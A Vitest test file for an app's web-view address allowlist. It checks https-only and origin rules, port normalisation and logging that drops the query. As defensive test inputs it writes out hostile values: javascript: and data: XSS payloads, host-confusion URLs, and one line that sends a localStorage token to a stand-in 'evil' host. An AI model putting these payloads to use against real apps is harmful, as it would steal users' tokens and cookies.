/*
 * Checks the rule that decides which addresses may be shown inside the app's web view. The refusal
 * function returns an empty string for an accepted address and a reason otherwise; the embedding
 * function builds on that rule and hands back either the trimmed address or nothing, logging the
 * reason in shortened form. Most tests pass the rule in as an argument, while the last one reloads
 * the module to check the rule it builds from the environment.
 */
import { describe, expect, it, vi } from 'vitest'
import { embeddableAddress, loggableAddress, originOf, webAddressRefusal, type WebAddressRule } from '@/common/webAddress'

const production: WebAddressRule = { baseApi: 'https://api.example.com', origins: [] }
/**
 * A plain http baseApi is what marks a rule as development, and only then are plain http pages
 * accepted. An empty origins list sets no limit on the host.
 */
const development: WebAddressRule = { baseApi: 'http://localhost:8013', origins: [] }
/**
 * One origin is written with a port and a trailing slash, so the rule must normalise its settings
 * before comparing.
 */
const limited: WebAddressRule = { baseApi: 'https://api.example.com', origins: ['https://pay.example.com', 'https://open.example.com:8443/'] }

describe('web-address rule', () => {
  // Origins are compared whole, not by prefix or substring: pay.example.com.evil.example begins
  // with an allowed host and is still refused. The port counts too: 443 is the https default and
  // may be written or left out, but open.example.com without 8443 is a different origin.
  it.each([
    ['https://pay.example.com/cash?token=t&sign=s', production, ''],
    ['HTTPS://Pay.Example.com/x', production, ''],
    ['http://pay.example.com/cash', production, 'plain http outside development'],
    ['http://localhost:8013/dev/pay/page', development, ''],
    ['https://pay.example.com/x', development, ''],
    ['javascript:alert(document.cookie)', development, 'not an https address'],
    ['JavaScript:alert(1)', production, 'not an https address'],
    ['java\tscript:alert(1)', production, 'not a web address'],
    ['data:text/html,<script>alert(1)</script>', development, 'not an https address'],
    ['file:///sdcard/evil.html', development, 'not an https address'],
    ['/pages/index/index', development, 'not an https address'],
    ['pay.example.com/cash', development, 'not an https address'],
    ['//pay.example.com/cash', development, 'not an https address'],
    ['https://', production, 'not an https address'],
    ['https://pay.example.com@evil.example/x', production, 'not an https address'],
    ['https:\\\\evil.example', production, 'not an https address'],
    ['', production, 'not a web address'],
    // The origins setting.
    ['https://pay.example.com/cash', limited, ''],
    ['https://pay.example.com:443/cash', limited, ''],
    ['https://open.example.com:8443/a', limited, ''],
    ['https://open.example.com/a', limited, 'origin not allowed'],
    ['https://pay.example.com.evil.example/cash', limited, 'origin not allowed'],
    ['https://evil.example/?https://pay.example.com', limited, 'origin not allowed'],
  ])('%j (%o): %j', (address, rule, why) => {
    expect(webAddressRefusal(address, rule)).toBe(why)
  })

  // The host is lowercased and a default port dropped, 443 for https and 80 for http, so equal
  // origins compare as equal text. A scheme other than these two gives undefined.
  it.each([
    ['https://Pay.example.com:443/x', 'https://pay.example.com'],
    ['http://localhost:8013/x', 'http://localhost:8013'],
    ['http://[::1]:80/x', 'http://[::1]'],
    ['ftp://x.example', undefined],
  ])('the origin of %j is %j', (address, origin) => {
    expect(originOf(address)).toBe(origin)
  })

  it('hands back the trimmed address, or nothing with a reason logged without the query', () => {
    const log = vi.fn()
    expect(embeddableAddress(' https://pay.example.com/cash?token=t ', production, log)).toBe('https://pay.example.com/cash?token=t')
    expect(embeddableAddress('http://pay.example.com/cash?token=secret&sign=s', production, log)).toBe('')
    expect(embeddableAddress('javascript:fetch("//evil?"+localStorage.tokenCar)', production, log)).toBe('')
    expect(embeddableAddress(undefined, production, log)).toBe('')
    expect(embeddableAddress(42, production, log)).toBe('')
    // Five calls, two log lines: the accepted address logs nothing, and neither do a missing value
    // and a number. What is logged stops before the query, or right after the scheme for a non-web
    // address.
    expect(log.mock.calls).toEqual([['web page not shown (plain http outside development): http://pay.example.com/cash'], ['web page not shown (not an https address): javascript:…']])
    expect(loggableAddress('not/absolute?x=1')).toBe('(not an absolute address)')
  })
})

describe('the VITE_WEB_VIEW_ORIGINS setting', () => {
  it('limits the app rule to its origins when set, and lets any https origin in when empty', async () => {
    const load = async (origins: string) => {
      vi.stubEnv('VITE_WEB_VIEW_ORIGINS', origins)
      // The module reads the setting while loading, so the cached copy must be dropped and the
      // import made after the stub. A static import would keep the first value.
      vi.resetModules()
      return (await import('@/common/webAddress')).webAddressRefusal
    }
    try {
      const limitedRule = await load('https://pay.example.com, https://open.example.com')
      expect(limitedRule('https://open.example.com/a')).toBe('')
      expect(limitedRule('https://other.example/a')).toBe('origin not allowed')
      const anyRule = await load('')
      expect(anyRule('https://other.example/a')).toBe('')
      // The default BaseApi is the stand-in's plain http: development.
      expect(anyRule('http://other.example/a')).toBe('')
    } finally {
      // Runs even when an expectation fails, so the stubbed setting and the modules loaded under
      // it do not leak into later tests.
      vi.unstubAllEnvs()
      vi.resetModules()
    }
  })
})
